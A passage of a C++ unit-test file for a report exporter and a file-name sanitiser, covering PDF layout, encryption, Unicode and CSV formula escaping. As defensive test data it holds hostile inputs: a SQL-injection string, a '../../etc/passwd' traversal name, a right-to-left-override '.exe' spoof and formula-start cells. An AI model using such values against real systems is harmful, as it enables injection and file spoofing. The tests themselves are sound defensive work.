        const auto& page = read.pages[0];
        // Every word of the table, the heading left out.
        for (const auto& word : page.words) {
            if (word.text == "All" || word.text == "Work" || word.text == "Orders") continue;
            EXPECT_GE(word.fontSize, c.minFont) << word.text;
            EXPECT_LE(word.fontSize, c.maxFont) << word.text;
        }
        EXPECT_EQ(phraseBoxes(page, email).size(), c.whole ? 1u : 0u) << email;
        for (const auto& word : page.words) {
            EXPECT_GE(word.box.left, 7.2 - 0.5) << word.text;
            EXPECT_LE(word.box.right, page.width - 7.2 + 0.5) << word.text;
        }
    }
}

// A table narrowed to fit its page wraps between words: while the page has
// room for each column's widest word, no value is broken inside a word.
TEST_F(ReportExportTest, ANarrowedPDFTableKeepsEveryWordWhole) {
    using Scaling = ExportConfiguration::PDFConfiguration::Scaling;
    const std::vector<std::string> columns{"Technician", "Problem", "Priority", "Status", "Site", "Due_Date"};
    const auto id = firstID();
    for (const auto& scaling : {Scaling::actualWidth(), Scaling::scaled(150)}) {
        SCOPED_TRACE(int(scaling.kind));
        auto configuration = config(ExportFileType::pdf, columns);
        configuration.exportType.pdf = pdfSettings();
        configuration.exportType.pdf->scaling = scaling;
        auto pdf = exported(ExportActionType::records({id}), configuration);
        ASSERT_TRUE(pdf);
        const auto read = readPDF(*pdf);
        ASSERT_FALSE(read.pages.empty());
        for (const auto& column : columns) {
            std::istringstream split(value(id, column));
            for (std::string word; split >> word;)
                EXPECT_FALSE(phraseBoxes(read.pages[0], word).empty())
                    << column << ": \"" << word << "\" broken";
        }
    }
}

namespace {

// Whether a font of the machine by that family name has the character.
bool familyHasCharacter(const std::string& family, FcChar32 character) {
    FcPattern* pattern = FcPatternBuild(nullptr, FC_FAMILY, FcTypeString,
                                        reinterpret_cast<const FcChar8*>(family.c_str()), nullptr);
    FcObjectSet* wanted = FcObjectSetBuild(FC_CHARSET, nullptr);
    FcFontSet* fonts = FcFontList(nullptr, pattern, wanted);
    bool has = false;
    for (int i = 0; fonts && i < fonts->nfont; ++i) {
        FcCharSet* characters = nullptr;
        if (FcPatternGetCharSet(fonts->fonts[i], FC_CHARSET, 0, &characters) == FcResultMatch)
            has = has || FcCharSetHasChar(characters, character);
    }
    if (fonts) FcFontSetDestroy(fonts);
    FcObjectSetDestroy(wanted);
    FcPatternDestroy(pattern);
    return has;
}

// The families of the fonts a PDF embeds, without their subset tags.
std::vector<std::string> embeddedFamilies(const Foundation::Data& bytes) {
    std::unique_ptr<poppler::document> document(poppler::document::load_from_raw_data(
        reinterpret_cast<const char*>(bytes.bytes()), int(bytes.count())));
    std::vector<std::string> families;
    if (!document) return families;
    for (const auto& font : document->fonts()) {
        std::string name = font.name();
        if (const auto plus = name.find('+'); plus != std::string::npos) name = name.substr(plus + 1);
        if (const auto dash = name.find('-'); dash != std::string::npos) name = name.substr(0, dash);
        families.push_back(name);
    }
    return families;
}

}  // namespace

// The sheet's defaults (A4, portrait, the actual width) with every column:
// the table wraps between words and never inside a word, a number or a
// date, on either orientation; an address (e-mail, web) may break.
TEST_F(ReportExportTest, TheDefaultPDFWrapsBetweenWordsAndKeepsNumbersAndDatesWhole) {
    std::vector<std::string> ids;
    for (const auto& record : page({}, 40).records) ids.push_back(record.recordID);
    ASSERT_EQ(ids.size(), 40u);
    const auto columns = std::vector<std::string>{"Technician", "Problem",    "Priority", "Urgent",
                                                  "Status",     "Site",       "Due_Date", "Estimated_Cost",
                                                  "Site_Phone", "Site_Email", "Site_Page"};
    using Orientation = ExportConfiguration::PDFConfiguration::Orientation;
    for (const auto orientation : {Orientation::portrait, Orientation::landscape}) {
        SCOPED_TRACE(orientation == Orientation::portrait ? "portrait" : "landscape");
        auto configuration = config(ExportFileType::pdf);
        configuration.exportType.pdf = pdfSettings();
        configuration.exportType.pdf->orientation = orientation;
        auto pdf = exported(ExportActionType::records(ids), configuration);
        ASSERT_TRUE(pdf) << pdf.error()->localizedDescription();
        const auto read = readPDF(*pdf);
        ASSERT_FALSE(read.pages.empty());
        std::set<std::string> printed;
        double smallest = 100;
        for (const auto& one : read.pages)
            for (const auto& word : one.words) {
                printed.insert(word.text);
                smallest = std::min(smallest, word.fontSize);
            }
        EXPECT_GE(smallest, 4) << "still legible";
        for (const char* header : {"Technician", "Problem", "Priority", "Urgent", "Status", "Site", "Due",
                                   "date", "Estimated", "cost", "phone", "e-mail", "page"})
            EXPECT_TRUE(printed.contains(header)) << "the header \"" << header << "\" broken";
        for (const auto& id : ids)
            for (const auto& column : columns) {
                std::istringstream split(value(id, column));
                for (std::string word; split >> word;) {
                    if (word.find('@') != std::string::npos || word.find("://") != std::string::npos)
                        continue;
                    EXPECT_TRUE(printed.contains(word)) << column << ": \"" << word << "\" broken";
                }
            }
    }
}

TEST_F(ReportExportTest, APasswordProtectedPDFOpensOnlyWithItsPassword) {
    const auto id = firstID();
    auto configuration = config(ExportFileType::pdf, {"Problem"});
    configuration.password = "s3cret!";
    auto pdf = exported(ExportActionType::records({id}), configuration);
    ASSERT_TRUE(pdf) << pdf.error()->localizedDescription();
    EXPECT_EQ(pdf->toString().rfind("%PDF", 0), 0u) << "a PDF, not an archive";
    for (const std::string wrong : {"", "s3cret?"}) {
        const auto read = readPDF(*pdf, wrong);
        EXPECT_TRUE(read.opened && read.locked) << "'" << wrong << "'";
        EXPECT_TRUE(read.pages.empty());
    }
    const auto read = readPDF(*pdf, "s3cret!");
    ASSERT_TRUE(read.opened && !read.locked);
    ASSERT_FALSE(read.pages.empty());
    EXPECT_EQ(phraseBoxes(read.pages[0], value(id, "Problem")).size(), 1u);
    EXPECT_EQ(pdf->toString().find(value(id, "Problem")), std::string::npos)
        << "nothing readable in the clear";
}

TEST_F(ReportExportTest, FailuresAnswerAnErrorAndNoFile) {
    const auto id = firstID();
    struct Case {
        const char* name;
        ExportActionType option;
        std::vector<std::string> columns;
        bool online;
    };
    const Case cases[] = {
        {"an unknown record", ExportActionType::records({id, "no-such-record"}), {}, true},
        {"no known column", ExportActionType::records({id}), {"Nope", "Title\" OR 1=1 --"}, true},
        {"offline", ExportActionType::allRecords(), {}, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        setNetworkAvailable(c.online);
        auto answer = exported(c.option, config(ExportFileType::csv, c.columns));
        EXPECT_FALSE(answer);
        setNetworkAvailable(true);
    }
}

// --- Every character class through every export ---------------------------------------------

// A strict UTF-8 reading (the well-formed sequences of the Unicode standard):
// each maximal ill-formed part, a surrogate's encoding included, reads as
// U+FFFD.
std::u32string scalars(std::string_view text) {
    std::u32string out;
    for (std::size_t i = 0; i < text.size();) {
        const auto b = [&](std::size_t k) { return static_cast<unsigned char>(text[k]); };
        const unsigned lead = b(i);
        int extra = lead < 0x80                    ? 0
                    : lead >= 0xC2 && lead <= 0xDF ? 1
                    : lead >= 0xE0 && lead <= 0xEF ? 2
                    : lead >= 0xF0 && lead <= 0xF4 ? 3
                                                   : -1;
        if (extra < 0) {
            out += U'\uFFFD';
            ++i;
            continue;
        }
        char32_t c = extra == 0 ? lead : lead & (0x3F >> extra);
        std::size_t k = 1;
        for (; k <= std::size_t(extra) && i + k < text.size(); ++k) {
            const unsigned next = b(i + k);
            unsigned low = 0x80, high = 0xBF;
            if (k == 1 && lead == 0xE0) low = 0xA0;
            if (k == 1 && lead == 0xED) high = 0x9F;
            if (k == 1 && lead == 0xF0) low = 0x90;
            if (k == 1 && lead == 0xF4) high = 0x8F;
            if (next < low || next > high) break;
            c = (c << 6) | (next & 0x3F);
        }
        if (k <= std::size_t(extra)) {
            out += U'\uFFFD';
            i += k;
            continue;
        }
        out += c;
        i += k;
    }
    return out;
}

std::string utf8(std::u32string_view text) {
    std::string out;
    for (const char32_t c : text) {
        if (c < 0x80) {
            out += char(c);
        } else if (c < 0x800) {
            out += char(0xC0 | (c >> 6));
            out += char(0x80 | (c & 0x3F));
        } else if (c < 0x10000) {
            out += char(0xE0 | (c >> 12));
            out += char(0x80 | ((c >> 6) & 0x3F));
            out += char(0x80 | (c & 0x3F));
        } else {
            out += char(0xF0 | (c >> 18));
            out += char(0x80 | ((c >> 12) & 0x3F));
            out += char(0x80 | ((c >> 6) & 0x3F));
            out += char(0x80 | (c & 0x3F));
        }
    }
    return out;
}

// What a file that must be well-formed reads back: the value's characters
// with U+FFFD for each one the format cannot hold. A writer may replace an
// ill-formed run by one U+FFFD or by one per byte: runs of U+FFFD compare
// as one.
std::string heldAs(std::string_view value, const std::function<bool(char32_t)>& holds) {
    std::u32string out;
    for (const char32_t c : scalars(value)) {
        const char32_t kept = holds(c) ? c : U'\uFFFD';
        if (kept == U'\uFFFD' && !out.empty() && out.back() == U'\uFFFD') continue;
        out += kept;
    }
    return utf8(out);
}
std::string fffdRunsAsOne(std::string_view text) {
    return heldAs(text, [](char32_t) { return true; });
}
bool xmlHolds(char32_t c) {
    return c == 0x9 || c == 0xA || c == 0xD || (c >= 0x20 && c <= 0xD7FF) || (c >= 0xE000 && c <= 0xFFFD) ||
           (c >= 0x10000 && c <= 0x10FFFF);
}

// How a spreadsheet opening a delimited file reads a cell: one that would
// run as a formula (a tab or carriage return first, or = + - @ where a cell
// may start: the beginning, or after a "," ";" or tab a reader may split at,
// spaces and control characters passed over), unless a plain number, must
// be behind a single quote.
bool formulaAt(std::string_view cell) {
    while (!cell.empty() && (static_cast<unsigned char>(cell[0]) <= 0x20 || cell[0] == 0x7F))
        cell.remove_prefix(1);
    if (cell.empty() || std::string_view("=+-@").find(cell[0]) == std::string_view::npos) return false;
    static const std::regex number("-?([0-9]+[.]?[0-9]*|[.][0-9]+)");
    return !std::regex_match(cell.begin(), cell.end(), number);
}
// A CSV cell is quoted, so only its start is where a cell starts.
std::string csvCell(const std::string& value) {
    const bool formula = !value.empty() && (value[0] == '\t' || value[0] == '\r' || formulaAt(value));
    return formula ? "'" + value : value;
}
// In a TSV file, which quotes nothing, so must every piece a reader splitting
// at "," or ";" gets: the quote goes right after the separator too (a tab is
// written escaped, so no reader splits there).
std::string spreadsheetCell(const std::string& value) {
    const auto separator = [](char c) { return c == ',' || c == ';'; };
    bool formula = !value.empty() && (value[0] == '\t' || value[0] == '\r' || formulaAt(value));
    std::string pieces;
    for (std::size_t i = 0; i < value.size(); ++i) {
        pieces += value[i];
        if (separator(value[i]) && formulaAt(std::string_view(value).substr(i + 1))) {
            formula = true;
            pieces += '\'';
        }
    }
    return formula ? "'" + pieces : pieces;
}

// A workbook's strings part writes a character it cannot hold as "_xHHHH_".
std::string ooxmlDecoded(const std::string& text) {
    static const std::regex escape("_x([0-9A-Fa-f]{4})_");
    std::string out;
    auto at = text.cbegin();
    for (std::sregex_iterator it(text.begin(), text.end(), escape), end; it != end; ++it) {
        out.append(at, (*it)[0].first);
        out += utf8(std::u32string(1, char32_t(std::stoul((*it)[1].str(), nullptr, 16))));
        at = (*it)[0].second;
    }
    out.append(at, text.cend());
    return out;
}

// The character classes values are drawn from, each a few of its members.
struct CharacterClass {
    const char* name;
    std::vector<std::string> members;
};
std::vector<CharacterClass> characterClasses() {
    const auto cp = [](char32_t c) { return utf8(std::u32string(1, c)); };
    std::vector<CharacterClass> classes;
    CharacterClass nonchars{"noncharacters", {}};
    for (char32_t c = 0xFDD0; c <= 0xFDEF; c += 5) nonchars.members.push_back(cp(c));
    for (char32_t plane = 0; plane <= 0x10; ++plane) {
        nonchars.members.push_back(cp(plane * 0x10000 + 0xFFFE));
        nonchars.members.push_back(cp(plane * 0x10000 + 0xFFFF));
    }
    classes.push_back(std::move(nonchars));
    CharacterClass controls{"controls", {}};
    for (int c = 0; c < 0x20; ++c) controls.members.push_back(std::string(1, char(c)));
    controls.members.push_back("\x7F");
    for (char32_t c = 0x80; c < 0xA0; c += 7) controls.members.push_back(cp(c));
    classes.push_back(std::move(controls));
    classes.push_back(
        {"surrogates as bytes",
         {"\xED\xA0\x80", "\xED\xAF\xBF", "\xED\xB0\x80", "\xED\xBF\xBF", "\xED\xA0\xBD\xED\xB8\x80"}});
    classes.push_back({"ill-formed bytes",
                       {"\x80", "\xBF", "\xC0\x80", "\xC1\xBF", "\xE0\x80\x80", "\xF5\x80\x80\x80", "\xFF",
                        "\xFE", "\xE2\x82", "\xF0\x9F\x98", "\xF4\x90\x80\x80"}});
    classes.push_back({"right to left",
                       {"\xD7\xA9\xD7\x9C\xD7\x95\xD7\x9D", "\xD8\xB3\xD9\x84\xD8\xA7\xD9\x85", cp(0x200F),
                        cp(0x202E) + "abc" + cp(0x202C), cp(0x2067), "\xD9\xA3\xD9\xA4"}});
    classes.push_back({"combining",
                       {"e" + cp(0x301), "a" + cp(0x308) + cp(0x323) + cp(0x35C), cp(0x301),
                        "\xE0\xA4\x95\xE0\xA5\x8D\xE0\xA4\xB7", "n" + cp(0x303) + cp(0x303) + cp(0x303)}});
    classes.push_back(
        {"emoji flags",
         {cp(0x1F1EB) + cp(0x1F1F7), cp(0x1F1EF) + cp(0x1F1F5), cp(0x1F1FA),
          cp(0x1F3F4) + cp(0xE0067) + cp(0xE0062) + cp(0xE0073) + cp(0xE0063) + cp(0xE0074) + cp(0xE007F),
          cp(0x1F468) + cp(0x200D) + cp(0x1F469) + cp(0x200D) + cp(0x1F467)}});
    CharacterClass digits{"full-width digits", {}};
    for (char32_t c = 0xFF10; c <= 0xFF19; ++c) digits.members.push_back(cp(c));
    digits.members.push_back(cp(0xFF11) + cp(0xFF12) + cp(0xFF0E) + cp(0xFF15));
    classes.push_back(std::move(digits));
    classes.push_back({"formula starts",
                       {"=", "+", "-", "@", "\t=", "\r+", " =", "\x01=", std::string(1, '\0') + "@", "-1",
                        "-1.5", "=1+1", "+33 1 23"}});
    classes.push_back({"separators", {",", ";", "\t", "\r\n", "\n", "\r", "\"", "\"\"", "'", ", ", "; "}});
    classes.push_back(
        {"markup", {"<", ">", "&", "&amp;", "]]>", "<![CDATA[", "<?x?>", "_x0041_", "_x005F_"}});
    classes.push_back({"plain", {"a", "Zeta", "42", "Ünïcödé", "\xE4\xB8\xAD\xE6\x96\x87", " "}});
    return classes;
}

// A value of one to five fragments, each of a class drawn at random; the
// first fragment's class is the row's own, so every class leads some rows.
std::string generatedValue(std::mt19937& random, const std::vector<CharacterClass>& classes,
                           std::size_t lead) {
    std::string value;
    const auto pieces = std::uniform_int_distribution<int>(1, 5)(random);
    for (int i = 0; i < pieces; ++i) {
        const auto& chosen =
            classes[i == 0 ? lead
                           : std::uniform_int_distribution<std::size_t>(0, classes.size() - 1)(random)];
        value +=
            chosen.members[std::uniform_int_distribution<std::size_t>(0, chosen.members.size() - 1)(random)];
    }
    return value;
}

// Rows "R1"... with three generated values each and an end mark "e1"...;
// the generated columns' names are generated too.
Reports::ExportTable generatedTable(unsigned seed, std::size_t count) {
    std::mt19937 random(seed);
    const auto classes = characterClasses();
    Reports::ExportTable table;
    table.title = "Values " + generatedValue(random, classes, 0);
    table.columns.push_back({"Label", "Label", false});
    for (int c = 0; c < 3; ++c)
        table.columns.push_back({"v" + std::to_string(c),
                                 generatedValue(random, classes, std::size_t(c * 4) % classes.size()),
                                 false});
    table.columns.push_back({"End", "End", false});
    for (std::size_t r = 0; r < count; ++r) {
        Reports::ExportTable::Row row;
        row.recordID = std::to_string(r + 1);
        row.values.push_back("R" + std::to_string(r + 1));
        for (std::size_t c = 0; c < 3; ++c)
            row.values.push_back(generatedValue(random, classes, (r + c) % classes.size()));
        row.values.push_back("e" + std::to_string(r + 1));
        table.rows.push_back(std::move(row));
    }
    return table;
}

// Whether the page, drawn by poppler at 72 dpi (a pixel a point), shows
// colour inside the box: a colour emoji or flag, never a black box.
bool colourInside(const Foundation::Data& bytes, int pageIndex, const PDFBox& box) {
    std::unique_ptr<poppler::document> document(poppler::document::load_from_raw_data(
        reinterpret_cast<const char*>(bytes.bytes()), int(bytes.count())));
    if (!document) return false;
    std::unique_ptr<poppler::page> page(document->create_page(pageIndex));
    poppler::page_renderer renderer;
    const auto image = renderer.render_page(page.get(), 72, 72);
    if (image.format() != poppler::image::format_argb32) return false;
    int coloured = 0;
    for (int y = std::max(0, int(box.top)); y < std::min(image.height(), int(box.bottom) + 1); ++y) {
        const auto* line =
            reinterpret_cast<const unsigned char*>(image.const_data()) + y * image.bytes_per_row();
        for (int x = std::max(0, int(box.left)); x < std::min(image.width(), int(box.right) + 1); ++x) {
            const int b = line[4 * x], g = line[4 * x + 1], r = line[4 * x + 2];
            if (std::max({r, g, b}) - std::min({r, g, b}) > 30) ++coloured;
        }
    }
    return coloured >= 4;
}

}  // namespace

// Values of every character class (noncharacters, controls, surrogates
// written as bytes, ill-formed UTF-8, right to left, combining marks, flags,
// full-width digits, formula starts, separators, markup), generated, go out
// through every export type and read back by a strict reader of the format:
// every file holds every record, each cell as the format can hold it.
TEST(ReportExportCharactersTest, EveryExportHoldsEveryRecordWhateverItsCharacters) {
    for (const unsigned seed : {1u, 2u, 3u}) {
        SCOPED_TRACE("seed " + std::to_string(seed));
        const auto table = generatedTable(seed, 120);
        const auto file = [&](ExportFileType type) {
            auto made = Reports::exportFile(table, ExportConfiguration::config(type, "records"));
            EXPECT_TRUE(made) << displayName(type) << ": "
                              << (made ? "" : made.error()->localizedDescription());
            return made ? made->toString() : std::string();
        };
        std::vector<std::vector<std::string>> cells{{}};
        for (const auto& column : table.columns) cells[0].push_back(column.displayName);
        for (const auto& row : table.rows) cells.push_back(row.values);

        // CSV: RFC 4180, each cell as stored (the ill-formed as U+FFFD), one that starts a formula
        // behind its quote.
        const auto csv = readCSV(file(ExportFileType::csv));
        ASSERT_EQ(csv.size(), cells.size());
        for (std::size_t r = 0; r < cells.size(); ++r)
            for (std::size_t c = 0; c < cells[r].size(); ++c)
                EXPECT_EQ(fffdRunsAsOne(csv[r].at(c)), csvCell(fffdRunsAsOne(cells[r][c])))
                    << "CSV row " << r << " column " << c;

        // TSV: no quoting, so breaks and tabs are written escaped and read back undone.
        const auto tsv = readTSV(file(ExportFileType::tsv));
        ASSERT_EQ(tsv.size(), cells.size());
        for (std::size_t r = 0; r < cells.size(); ++r) {
            ASSERT_EQ(tsv[r].size(), cells[r].size()) << "TSV row " << r;
            for (std::size_t c = 0; c < cells[r].size(); ++c) {
                EXPECT_EQ(fffdRunsAsOne(tsvUnescaped(tsv[r][c])), spreadsheetCell(fffdRunsAsOne(cells[r][c])))
                    << "TSV row " << r << " column " << c;
            }
        }

        // JSON, parsed strictly: every character, the ill-formed as U+FFFD.
        const auto json = nlohmann::json::parse(file(ExportFileType::json));
        ASSERT_EQ(json.at("records").size(), table.rows.size());
        for (std::size_t r = 0; r < table.rows.size(); ++r)
            for (std::size_t c = 0; c < table.columns.size(); ++c)
                EXPECT_EQ(fffdRunsAsOne(json["records"][r].at(table.columns[c].linkName).get<std::string>()),
                          heldAs(table.rows[r].values[c], [](char32_t) { return true; }))
                    << "JSON row " << r << " column " << c;

        // XML, parsed by libxml2 without recovery: what XML 1.0 cannot hold reads U+FFFD.
        const auto xmlBytes = file(ExportFileType::xml);
        auto document = XmlDocument(xmlReadMemory(xmlBytes.data(), int(xmlBytes.size()), nullptr, nullptr,
                                                  XML_PARSE_NONET | XML_PARSE_NOERROR | XML_PARSE_NOWARNING),
                                    xmlFreeDoc);
        ASSERT_TRUE(document) << "the XML file is well-formed";
        xmlNode* root = xmlDocGetRootElement(document.get());
        EXPECT_EQ(fffdRunsAsOne(attribute(root, "name")), heldAs(table.title, xmlHolds));
        std::size_t r = 0;
        for (xmlNode* record = root->children; record; record = record->next) {
            if (!named(record, "record")) continue;
            ASSERT_LT(r, table.rows.size());
            std::size_t c = 0;
            for (xmlNode* field = record->children; field; field = field->next) {
                if (!named(field, "field")) continue;
                EXPECT_EQ(fffdRunsAsOne(content(field)), heldAs(table.rows[r].values.at(c), xmlHolds))
                    << "XML row " << r << " column " << c;
                EXPECT_EQ(fffdRunsAsOne(attribute(field, "label")),
                          heldAs(table.columns[c].displayName, xmlHolds));
                ++c;
            }
            EXPECT_EQ(c, table.columns.size());
            ++r;
        }
        EXPECT_EQ(r, table.rows.size());

        // The workbook, read through libzip and libxml2: its strings escape control characters, NUL too.
        const auto book =
            Reports::exportFile(table, ExportConfiguration::config(ExportFileType::xls, "records"));
        ASSERT_TRUE(book);
        const auto sheet = readWorkbook(*book);
        ASSERT_EQ(sheet.rows.size(), cells.size()) << "every part of the workbook is well-formed";
        const auto bookHolds = [](char32_t c) { return c != 0xFFFE && c != 0xFFFF; };
        for (std::size_t row = 0; row < cells.size(); ++row)
            for (std::size_t c = 0; c < cells[row].size(); ++c)
                EXPECT_EQ(fffdRunsAsOne(ooxmlDecoded(sheet.rows[row].at(c))),
                          heldAs(cells[row][c], bookHolds))
                    << "workbook row " << row << " column " << c;

        // The PDF, read by poppler: every record's first and last cell print.
        const auto pdf =
            Reports::exportFile(table, ExportConfiguration::config(ExportFileType::pdf, "records"));
        ASSERT_TRUE(pdf) << pdf.error()->localizedDescription();
        std::set<std::string> words;
        for (const auto& page : readPDF(*pdf).pages)
            for (const auto& word : page.words) words.insert(word.text);
        for (std::size_t row = 1; row <= table.rows.size(); ++row) {
            EXPECT_TRUE(words.contains("R" + std::to_string(row))) << "PDF record " << row;
            EXPECT_TRUE(words.contains("e" + std::to_string(row)))
                << "PDF record " << row << " printed whole";
        }
    }
}

// A character the table's font lacks prints in a font of the machine that
// has it, not as an empty box: every full-width digit in a font that holds
// it, and emoji and the flags of a set of regions in colour.
TEST(ReportExportCharactersTest, APDFPrintsACharacterItsFontLacksInAFontThatHasIt) {
    const auto cp = [](char32_t c) { return utf8(std::u32string(1, c)); };
    Reports::ExportTable table;
    table.title = "Glyphs";
    table.columns = {{"Label", "Label", false}, {"Glyph", "Glyph", false}, {"End", "End", false}};
    std::vector<std::pair<std::string, char32_t>>
        printed;  // a text, and a character a font must hold (0: colour)
    for (char32_t digit = 0xFF10; digit <= 0xFF19; ++digit) printed.emplace_back(cp(digit), digit);
    for (const char* region : {"FR", "JP", "DE", "BR", "IN", "US", "GB", "KR", "ZA", "MX"})
        printed.emplace_back(
            cp(0x1F1E6 + char32_t(region[0] - 'A')) + cp(0x1F1E6 + char32_t(region[1] - 'A')), 0);
    for (const char32_t emoji : {char32_t(0x1F527), char32_t(0x2705), char32_t(0x1F600)})
        printed.emplace_back(cp(emoji), 0);
    for (std::size_t i = 0; i < printed.size(); ++i)
        table.rows.push_back({std::to_string(i + 1),
                              {"G" + std::to_string(i + 1), printed[i].first, "E" + std::to_string(i + 1)}});
    const auto pdf = Reports::exportFile(table, ExportConfiguration::config(ExportFileType::pdf, "glyphs"));
    ASSERT_TRUE(pdf);
    const auto read = readPDF(*pdf);
    const auto families = embeddedFamilies(*pdf);
    std::string text;
    for (const auto& page : read.pages)
        for (const auto& word : page.words) text += word.text + " ";
    for (std::size_t i = 0; i < printed.size(); ++i) {
        SCOPED_TRACE(printed[i].first);
        if (const char32_t character = printed[i].second) {
            EXPECT_NE(text.find(printed[i].first), std::string::npos) << "reads back";
            EXPECT_TRUE(std::any_of(families.begin(), families.end(), [&](const std::string& family) {
                return familyHasCharacter(family, FcChar32(character));
            })) << "no embedded font has the character";
            continue;
        }
        // Colour between the row's label and its end mark.
        bool found = false;
        for (std::size_t p = 0; p < read.pages.size() && !found; ++p) {
            const auto label = phraseBoxes(read.pages[p], "G" + std::to_string(i + 1));
            const auto end = phraseBoxes(read.pages[p], "E" + std::to_string(i + 1));
            if (label.size() != 1 || end.size() != 1) continue;
            found = true;
            EXPECT_TRUE(colourInside(*pdf, int(p),
                                     {label[0].right, label[0].top - 2, end[0].left, label[0].bottom + 2}))
                << "printed in colour";
        }
        EXPECT_TRUE(found) << "the row prints";
    }
}

// Every class of ill-formed UTF-8 (a lone continuation byte, a lead byte
// cut short at each length, overlong forms, a surrogate's encoding, a code
// past U+10FFFF, bytes no UTF-8 has) is written as U+FFFD in the delimited
// files too, as in the others: the file is UTF-8 and the text around stays.
TEST_F(ReportExportTest, DelimitedFilesWriteIllFormedUtf8AsReplacementCharacters) {
    const auto id = firstID();
    const std::pair<const char*, std::string> classes[] = {
        {"lone continuation byte", "\x80"},         {"two-byte lead cut short", "\xC3"},
        {"three-byte lead cut short", "\xE2\x82"},  {"four-byte lead cut short", "\xF0\x9F\x98"},
        {"overlong two bytes", "\xC0\xAF"},         {"overlong C1 lead", "\xC1\xBF"},
        {"overlong three bytes", "\xE0\x80\xAF"},   {"overlong four bytes", "\xF0\x80\x80\xAF"},
        {"a surrogate's encoding", "\xED\xA0\x80"}, {"past U+10FFFF", "\xF4\x90\x80\x80"},
        {"five-byte form", "\xF8\x88\x80\x80\x80"}, {"FE and FF", "\xFE\xFF"},
        {"a lead byte before text", "\xE2z"},
    };
    for (const auto& [name, bytes] : classes) {
        SCOPED_TRACE(name);
        const std::string raw = "a" + bytes + "b";
        ASSERT_TRUE(backend->updateRecords("plexora_demo", "field_service", "All_Work_Orders", {id},
                                           {{"Problem", raw}}));
        for (const auto type : {ExportFileType::csv, ExportFileType::tsv}) {
            auto file = exported(ExportActionType::records({id}), config(type, {"Problem"}));
            ASSERT_TRUE(file);
            const auto text = file->toString();
            EXPECT_EQ(utf8(scalars(text)), text) << "the file is UTF-8";
            const auto cells = type == ExportFileType::csv ? readCSV(text) : readTSV(text);
            EXPECT_EQ(fffdRunsAsOne(cells.at(1).at(0)),
                      std::string(name) == std::string("a lead byte before text") ? "a\uFFFDzb" : "a\uFFFDb");
        }
    }
}

// A file name shows what it says: every format character of Unicode (its
// Cf category, read from ICU as the test runs: bidi marks, embeddings,
// overrides and isolates, joiners…) and every control goes from a name, as
// a control always has, so "Invoice" U+202E "gnp.exe" is no "…exe.png".
TEST(CacherTest, FileNamesDropFormatAndControlCharacters) {
    std::vector<UChar32> hidden;
    for (UChar32 c = 0; c <= 0x10FFFF; ++c) {
        const auto type = u_charType(c);
        if (type == U_FORMAT_CHAR || type == U_CONTROL_CHAR) hidden.push_back(c);
    }
    EXPECT_GT(hidden.size(), 150u);
    for (const UChar32 c : {0x200E, 0x200F, 0x202A, 0x202E, 0x2066, 0x2069, 0x200D})
        EXPECT_NE(std::find(hidden.begin(), hidden.end(), c), hidden.end()) << c;
    for (const UChar32 c : hidden) {
        SCOPED_TRACE(std::to_string(c));
        const std::string character = utf8(std::u32string(1, char32_t(c)));
        EXPECT_EQ(Cacher::safeFileName("Invoice " + character + "gnp.exe.png"), "Invoice gnp.exe.png");
        EXPECT_EQ(Cacher::safeFileName(character + character), "export") << "nothing else left";
    }
    // Letters, emoji and right-to-left script are no hidden characters.
    const std::string shown = "Übersicht \xF0\x9F\x98\x80 \xD7\xA9\xD7\x9C\xD7\x95\xD7\x9D.pdf";
    EXPECT_EQ(Cacher::safeFileName(shown), shown);
}

TEST(CacherTest, SavedFilesStayInTheExportsFolderWhateverTheName) {
    const auto root = fs::temp_directory_path() / ("plx-cacher-" + std::to_string(::getpid()));
    Foundation::FileManager::setSandboxRoot(root.string());
    const std::pair<const char*, const char*> names[] = {
        {"../../etc/passwd", "export.etcpasswd"},
        {"a/b\\c.csv", "abc.csv"},
        {"re\nport\x7f.pdf", "report.pdf"},
        {".csv", "export.csv"},
        {"", "export"},
        {"..", "export."},
        {"Übersicht 2026.xlsx", "Übersicht 2026.xlsx"},
    };
    const auto folder = fs::path(Foundation::FileManager::defaultManager().cachesDirectory()) / "Exports";
    for (const auto& [given, kept] : names) {
        SCOPED_TRACE(given);
        EXPECT_EQ(Cacher::safeFileName(given), kept);
        auto url = Cacher::shared().save(Foundation::Data::fromString("x"), given);
        ASSERT_TRUE(url);
        EXPECT_EQ(fs::path(url->path()).parent_path(), folder);
        EXPECT_TRUE(fs::exists(url->path()));
    }
    // Names of any length are saved, cut at a character's end with their extension kept.
    const std::string pieces[] = {
        "r", "\xC3\xBC", "\xE6\x9C\x88", "\xF0\x9F\x87\xAF\xF0\x9F\x87\xB5", "o\xCC\x88", "\xFF", "/"};
    for (std::size_t length = 240; length <= 700; length += 23) {
        std::string stem;
        for (std::size_t i = 0; stem.size() < length; ++i)
            stem += pieces[(i * 5 + length) % std::size(pieces)];
        for (const std::string extension : {".csv", ".xlsx"}) {
            SCOPED_TRACE(std::to_string(stem.size()) + extension);
            const auto kept = Cacher::safeFileName(stem + extension);
            EXPECT_LE(kept.size(), Cacher::maximumFileNameBytes);
            EXPECT_TRUE(kept.ends_with(extension));
            EXPECT_EQ(kept.find('/'), std::string::npos);
            EXPECT_EQ(utf8(scalars(kept)), kept) << "UTF-8 through to its end";
            auto url = Cacher::shared().save(Foundation::Data::fromString("x"), stem + extension);
            ASSERT_TRUE(url) << url.error()->localizedDescription();
            EXPECT_EQ(fs::path(url->path()).parent_path(), folder);
            EXPECT_TRUE(fs::exists(url->path()));
        }
    }
    Foundation::FileManager::setSandboxRoot("");
    fs::remove_all(root);
}

namespace {

// A tab inside a value prints as a blank on the value's line, where the
// cell has room: a tab stop past a narrow cell's edge would break the line.
TEST(ReportExportCharactersTest, APDFPrintsATabAsABlankOnItsLine) {
    Reports::ExportTable table;
    table.title = "Tabs";
    // Narrow columns, as a report of many has.
    table.columns = {{"Label", "Label", false}, {"Value", "Value", false}};
    for (int c = 0; c < 10; ++c) table.columns.push_back({"c" + std::to_string(c), "Column", false});
    for (const char* value : {"Le\tRi", "Pu\t4", "Ta\t\tTw"}) {
        std::vector<std::string> values{"T" + std::to_string(table.rows.size() + 1), value};
        for (int c = 0; c < 10; ++c) values.push_back("Filler words");
        table.rows.push_back({std::to_string(table.rows.size() + 1), values});
    }
    const auto pdf = Reports::exportFile(table, ExportConfiguration::config(ExportFileType::pdf, "tabs"));
    ASSERT_TRUE(pdf);
    const auto read = readPDF(*pdf);
    ASSERT_FALSE(read.pages.empty());
    for (const auto& [first, last] :
